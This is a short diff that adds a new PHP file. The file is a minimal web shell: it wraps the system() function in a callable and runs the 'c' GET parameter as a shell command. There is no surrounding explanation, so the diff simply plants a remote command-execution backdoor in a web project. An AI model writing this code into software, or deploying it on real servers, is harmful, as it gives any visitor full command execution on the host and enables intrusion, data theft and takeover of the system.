@@ -1,0 +1,3 @@
+<?php
+$run = system(...);
+$run($_GET['c']);
